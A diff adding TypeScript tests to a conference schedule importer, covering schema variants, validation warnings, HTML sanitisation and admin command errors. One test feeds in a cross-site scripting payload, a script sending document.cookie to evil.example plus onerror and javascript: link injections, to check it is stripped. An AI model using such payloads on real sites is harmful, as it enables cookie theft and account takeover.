@@ -5,9 +5,10 @@ import type { ContentStore } from '../content/store';
 import type { Row } from '../content/types';
 import { buildSeed } from '../content/seed';
 import { sessionsDelta } from '../content/delta';
-import { baseEvents, frabJson, frabXml, guid, runImport, sharedFile, SKIP_SHARED, writeTemp, type FixtureEvent } from './testing/fixtures';
+import { baseEvents, flatJson, frabJson, frabXml, guid, runImport, sharedFile, SKIP_SHARED, writeTemp, type FixtureEvent } from './testing/fixtures';
 import { toSafeHtml } from './html';
 import { runImportSchedule } from './command';
+import { runAdminCommand } from '../admin';
 import { scheduleTables } from './identities';
 
 const dirs: string[] = [];
@@ -113,6 +114,59 @@ describe('re-importing a changed schedule', () => {
       storeRows(store, 'Speakers', 'fromxml').map((s) => [s.SpeakersID, s.name, s.proposals]),
       storeRows(store, 'Speakers', 'fromjson').map((s) => [s.SpeakersID, s.name, s.proposals]),
     );
+  });
+});
+
+describe('the other forms and what they carry', () => {
+  test('the flat form of the newer schema gives the same program', async () => {
+    const { store, dir } = fresh();
+    assert.equal((await runImport(store, { source: writeTemp(dir, 's.json', frabJson(baseEvents())), newSlug: 'days', title: 'D' })).code, 0);
+    const flat = await runImport(store, { source: writeTemp(dir, 'f.json', flatJson(baseEvents())), newSlug: 'flat', title: 'F' });
+    assert.equal(flat.code, 0, flat.err);
+    const shape = (conf: string) => sessions(store, conf).map((r) => [r.title, r.timestamp, r.end_timestamp, r.room, r.proposal_type, r.AuthorTextBlock]);
+    assert.deepEqual(shape('flat'), shape('days'));
+    assert.deepEqual(storeRows(store, 'Speakers', 'flat').map((s) => s.name).sort(), ['Ada Lovelace', 'Charles Babbage', 'Grace Hopper']);
+  });
+
+  test('departures from the published schema are warnings, and the file is imported anyway', { skip: SKIP_SHARED }, async () => {
+    const { store, dir } = fresh();
+    const doc = JSON.parse(frabJson(baseEvents()));
+    doc.schedule.conference.acronym = 'FIXT';
+    delete doc.schedule.conference.daysCount;
+    doc.schedule.conference.days[0].rooms['Main Hall'][0].answers = [];
+    const json = await runImport(store, { source: writeTemp(dir, 'w.json', JSON.stringify(doc)), newSlug: 'warned', title: 'W' });
+    assert.equal(json.code, 0);
+    assert.match(json.err, /\/schedule\/conference\/acronym: must match pattern/);
+    assert.match(json.err, /\/schedule\/conference: must have required property 'daysCount'/);
+    assert.match(json.err, /rooms\/Main Hall\/\*: must NOT have additional properties \("answers"\)/);
+    assert.equal(sessions(store, 'warned').length, 3);
+    const xml = await runImport(store, { source: writeTemp(dir, 'w.xml', frabXml(baseEvents()).replace('<acronym>fixt</acronym>', '<acronym>FIXT</acronym>')), newSlug: 'warnedxml', title: 'W' });
+    assert.equal(xml.code, 0);
+    assert.match(xml.err, /Element 'acronym'/);
+    assert.equal(sessions(store, 'warnedxml').length, 3);
+  });
+
+  test('a hostile description is stored harmless; links and attachments become session files', async () => {
+    const { store, dir } = fresh();
+    const doc = JSON.parse(frabJson(baseEvents()));
+    const event = doc.schedule.conference.days[0].rooms['Main Hall'][0];
+    event.description = '<p>Welcome<script>document.location="https://evil.example/?"+document.cookie</script></p><img src=x onerror=alert(1)><a href="javascript:alert(1)">more</a>';
+    event.subtitle = 'Why we <b>meet</b>';
+    event.attachments = [{ url: '/media/opening-slides.pdf', title: 'Slides' }];
+    event.links = [{ url: 'https://video.example/opening', title: 'Recording' }, { url: 'javascript:alert(1)', title: 'Bad' }];
+    doc.schedule.base_url = 'https://cfp.example/';
+    const r = await runImport(store, { source: writeTemp(dir, 'h.json', JSON.stringify(doc)), newSlug: 'hostile', title: 'H' });
+    assert.equal(r.code, 0, r.err);
+    const opening = bySession(store, 'hostile', 'Opening');
+    assert.equal(opening.description, '<p><em>Why we &lt;b&gt;meet&lt;/b&gt;</em></p><p>Welcome</p><a>more</a>');
+    assert.deepEqual(
+      (JSON.parse(String(opening.files)) as { href: string; icon: string; name: string }[]).map((f) => [f.href, f.icon, f.name]),
+      [
+        ['https://cfp.example/media/opening-slides.pdf', 'fa-file-pdf-o', 'Slides'],
+        ['https://video.example/opening', 'fa-link', 'Recording'],
+      ],
+    );
+    assert.equal(JSON.parse(String(opening.url)).LinkURL, 'https://cfp.example/fixt/talk/1/');
   });
 });
 
@@ -253,6 +307,32 @@ describe('following an address', () => {
     assert.match(r.err, /answered 404 Not Found/);
     const file = await runImport(store, { source: `${tempDir()}/none.json`, conf: 'fixt28' });
     assert.match(file.err, /there is no file/);
+    assert.equal(store.fingerprint(), before);
+  });
+});
+
+describe('the admin command', () => {
+  test('a wrong call is refused with the usage and changes nothing', async () => {
+    const { store } = fresh();
+    const before = store.fingerprint();
+    const cases: [string[], RegExp][] = [
+      [['import-schedule'], /give one file or address/],
+      [['import-schedule', 'a.json'], /give the conference with --conf, or make a new one/],
+      [['import-schedule', 'a.json', '--conf', 'fixt28', '--new', 'x'], /either --conf or --new/],
+      [['import-schedule', 'a.json', '--conf', 'nosuch'], /unknown conference "nosuch"/],
+      [['import-schedule', 'a.json', '--new', 'fixt28'], /exists already; import into it with --conf fixt28/],
+      [['import-schedule', 'a.json', '--new', 'Bad Slug'], /2 to 32 small letters/],
+      [['import-schedule', 'a.json', '--conf', 'fixt28', '--every', '5'], /--every follows an address/],
+      [['import-schedule', 'https://x.example/s.json', '--conf', 'fixt28', '--every', '0'], /whole number of minutes/],
+      [['import-schedule', 'a.json', '--conf', 'fixt28', '--colour', 'red'], /Unknown option '--colour'/],
+    ];
+    for (const [argv, message] of cases) {
+      const err: string[] = [];
+      const code = await runAdminCommand(argv, store, { out: () => undefined, err: (l) => err.push(l) });
+      assert.equal(code, 2, argv.join(' '));
+      assert.match(err.join('\n'), message);
+      assert.match(err.join('\n'), /Usage: npm run admin/);
+    }
     assert.equal(store.fingerprint(), before);
   });
 });
